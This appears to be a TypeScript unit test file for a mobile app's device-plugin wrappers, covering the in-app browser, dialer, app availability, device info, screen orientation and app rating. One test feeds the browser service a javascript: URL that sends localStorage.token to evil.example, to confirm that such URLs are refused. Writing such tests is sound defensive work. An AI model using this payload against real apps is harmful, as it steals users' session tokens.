import { Subject } from 'rxjs';

import {
  type AppAvailabilityPlugin,
  DeviceAppAvailabilityService,
} from './app-availability.service';
import { type AppRatePlugin, DeviceAppRateService } from './app-rate.service';
import { DeviceDeviceInfoService, type DevicePlugin } from './device-info.service';
import { DeviceDialerService } from './dialer.service';
import {
  DeviceInAppBrowserService,
  type InAppBrowserPlugin,
  type InAppBrowserWindow,
  opensHidden,
} from './in-app-browser.service';
import {
  DeviceScreenOrientationService,
  type ScreenOrientationPlugin,
} from './screen-orientation.service';
import { drain, eventually, waitUntil } from '../testing/wait';

// Puts back console.warn and the anchor click, which several tests replace; otherwise a stub would
// carry over into the next test.
afterEach(() => vi.restoreAllMocks());

describe('DeviceInAppBrowserService', () => {
  // The fake window keeps one Subject per event name, so fire() reaches whatever the service
  // subscribed to. Firing an event nobody asked for does nothing.
  function setUp() {
    const events = new Map<string, Subject<unknown>>();
    const window: InAppBrowserWindow = {
      show: vi.fn(),
      on: (name) => {
        if (!events.has(name)) events.set(name, new Subject());
        return events.get(name);
      },
    };
    const plugin: InAppBrowserPlugin = { create: vi.fn(() => window) };
    const service = new DeviceInAppBrowserService(async () => plugin);
    return { service, plugin, window, fire: (name: string) => events.get(name)?.next({}) };
  }

  it('passes the feature string unchanged and shows a hidden page once it has loaded', async () => {
    const { service, plugin, window, fire } = setUp();

    service.open('https://norvik.example/login', '_blank', 'location=no,hidden=yes');
    await waitUntil(() => vi.mocked(plugin.create).mock.calls.length, 'the page');
    expect(plugin.create).toHaveBeenCalledWith(
      'https://norvik.example/login',
      '_blank',
      'location=no,hidden=yes',
    );
    expect(window.show).not.toHaveBeenCalled();
    fire('loadstop');
    fire('loadstop');

    expect(window.show).toHaveBeenCalledTimes(1);
  });

  it('leaves a visible page alone (a second show() presents it twice on iOS)', async () => {
    const { service, plugin, window, fire } = setUp();

    service.open('https://norvik.example/', '_blank', 'location=no, hidden=yes');
    await waitUntil(() => vi.mocked(plugin.create).mock.calls.length, 'the page');
    fire('loadstop');

    expect(plugin.create).toHaveBeenCalledWith(
      'https://norvik.example/',
      '_blank',
      'location=no, hidden=yes',
    );
    expect(window.show).not.toHaveBeenCalled();
  });

  // Case is ignored but a leading space is not: "HIDDEN=YES" counts as hidden, " hidden=yes" does
  // not. Missing options mean a visible page.
  it.each([
    ['hidden=yes', true],
    ['location=no,HIDDEN=YES', true],
    ['location=no, hidden=yes', false],
    ['hidden=no', false],
    [undefined, false],
  ])('reads %o as hidden: %s, as the plugin does', (options, hidden) => {
    expect(opensHidden(options)).toBe(hidden);
  });

  it('never throws when the plugin is missing, and refuses script URLs', async () => {
    vi.spyOn(console, 'warn').mockImplementation(() => undefined);
    const create = vi.fn();
    const broken = new DeviceInAppBrowserService(() => Promise.reject(new Error('no cordova')));
    const guarded = new DeviceInAppBrowserService(async () => ({ create }));

    expect(() => broken.open('https://norvik.example/', '_blank')).not.toThrow();
    guarded.open('javascript:fetch("//evil.example?"+localStorage.token)', '_self');
    await drain();

    expect(create).not.toHaveBeenCalled();
  });
});

describe('DeviceDialerService', () => {
  it('calls through the plugin', async () => {
    const callNumber = vi.fn(async () => undefined);
    // The click is stubbed to prove that the link fallback stays unused when the plugin succeeds;
    // otherwise one tap could start two calls.
    const click = vi.spyOn(HTMLAnchorElement.prototype, 'click').mockImplementation(() => {});

    await new DeviceDialerService(async () => ({ callNumber })).callNumber('+4722855050', true);

    expect(callNumber).toHaveBeenCalledWith('+4722855050', true);
    expect(click).not.toHaveBeenCalled();
  });

  it('falls back to a tel: link when the plugin fails (iOS 18, refused permission)', async () => {
    const hrefs: (string | null)[] = [];
    // A plain function, not an arrow, because the stub needs the clicked anchor as its "this" to
    // read the address.
    vi.spyOn(HTMLAnchorElement.prototype, 'click').mockImplementation(function (
      this: HTMLAnchorElement,
    ) {
      hrefs.push(this.getAttribute('href'));
    });
    // Rejects with a bare string, so the fallback cannot depend on receiving an Error object.
    const plugin = { callNumber: () => Promise.reject('CouldNotCallPhoneNumber') };

    await new DeviceDialerService(async () => plugin).callNumber('22 85 50 50', false);

    // The spaces in "22 85 50 50" are gone from the link.
    expect(hrefs).toEqual(['tel:22855050']);
  });
});

describe('DeviceAppAvailabilityService', () => {
  // Only whether the promise resolves counts, not its value: undefined still means installed. A
  // rejection and a loader that fails both give false.
  it.each([
    ['the plugin resolves', async () => ({ check: async () => true }), true],
    ['the plugin resolves empty (Android)', async () => ({ check: async () => undefined }), true],
    ['the plugin rejects', async () => ({ check: () => Promise.reject(false) }), false],
    ['the plugin is missing', () => Promise.reject(new Error('no cordova')), false],
  ] as [string, () => Promise<AppAvailabilityPlugin>, boolean][])(
    'when %s it reports %s',
    async (_case, loadPlugin, installed) => {
      const service = new DeviceAppAvailabilityService(loadPlugin);
      await expect(service.check('com.twitter.android')).resolves.toBe(installed);
    },
  );
});

describe('DeviceDeviceInfoService', () => {
  it('returns no model until the info has loaded, then the cached one', async () => {
    const getInfo = vi.fn(async () => ({ model: 'iPhone13,4' }));
    const plugin: DevicePlugin = { getInfo, getId: async () => ({ identifier: 'abc-123' }) };
    const info = new DeviceDeviceInfoService(async () => plugin);

    // Read straight after construction, before any promise callback could run, so the model is
    // still the initial empty text.
    expect(info.getModel()).toBe('');
    await info.ready();

    expect(info.getModel()).toBe('iPhone13,4');
    expect(info.getModel()).toBe('iPhone13,4');
    // Repeated reads use the stored model; the plugin is asked once, by the constructor.
    expect(getInfo).toHaveBeenCalledTimes(1);
    await expect(info.getId()).resolves.toBe('abc-123');
  });

  it.each([
    ['an empty identifier', async () => ({ identifier: '' })],
    [
      'a rejected call (iOS, not available yet)',
      () => Promise.reject(new Error('Id not available')),
    ],
  ])('reads %s as no id', async (_case, getId) => {
    const info = new DeviceDeviceInfoService(async () => ({
      getId,
      // Needed although only the id is tested, because the constructor asks for the model at once.
      getInfo: async () => ({ model: 'Pixel 8' }),
    }));

    await expect(info.getId()).resolves.toBeNull();
  });

  it('is ready, without a model, when the info cannot be read', async () => {
    vi.spyOn(console, 'warn').mockImplementation(() => undefined);
    const info = new DeviceDeviceInfoService(() => Promise.reject(new Error('no plugin')));

    // ready() resolves even though the load failed, so code that waits for it before a request is
    // not blocked; the model just stays empty.
    await expect(info.ready()).resolves.toBeUndefined();
    expect(info.getModel()).toBe('');
  });
});

describe('DeviceScreenOrientationService', () => {
  it('emits plugin changes and removes the listener on unsubscribe', async () => {
    let listener: (() => void) | undefined;
    const remove = vi.fn(async () => undefined);
    const plugin: ScreenOrientationPlugin = {
      addListener: async (_event, fn) => {
        listener = fn;
        return { remove };
      },
      unlock: async () => undefined,
    };
    let count = 0;

    const sub = new DeviceScreenOrientationService(async () => plugin)
      .changes()
      .subscribe(() => count++);
    await waitUntil(() => listener, 'the listener');
    listener?.();
    listener?.();
    sub.unsubscribe();
    await waitUntil(() => remove.mock.calls.length, 'the removal');
    await drain();

    expect(count).toBe(2);
    expect(remove).toHaveBeenCalledTimes(1);
  });

  it('removes a listener that was still being added when the subscriber left', async () => {
    const remove = vi.fn(async () => undefined);
    const plugin: ScreenOrientationPlugin = {
      addListener: async () => ({ remove }),
      unlock: async () => undefined,
    };

    new DeviceScreenOrientationService(async () => plugin).changes().subscribe().unsubscribe();
    await waitUntil(() => remove.mock.calls.length, 'the removal');
    await drain();

    expect(remove).toHaveBeenCalledTimes(1);
  });
});

describe('DeviceAppRateService', () => {
  it('hands preferences to the plugin before the prompt and swallows its missing-plugin rejection', async () => {
    const calls: string[] = [];
    const plugin: AppRatePlugin = {
      setPreferences: (prefs) => calls.push(`prefs ${prefs.usesUntilPrompt}`),
      // What the wrapper returns when cordova-plugin-apprate is not installed.
      promptForRating: (immediately) => {
        calls.push(`prompt ${immediately}`);
        return Promise.reject(new Error('plugin_not_installed'));
      },
    };
    vi.spyOn(console, 'warn').mockImplementation(() => undefined);
    let release!: (plugin: AppRatePlugin) => void;
    const loading = new Promise<AppRatePlugin>((resolve) => (release = resolve));
    const service = new DeviceAppRateService(() => loading);

    service.setPreferences({ usesUntilPrompt: 5 });
    service.promptForRating(false);
    release(plugin);

    await eventually(() => expect(calls).toEqual(['prefs 5', 'prompt false']));
  });
});
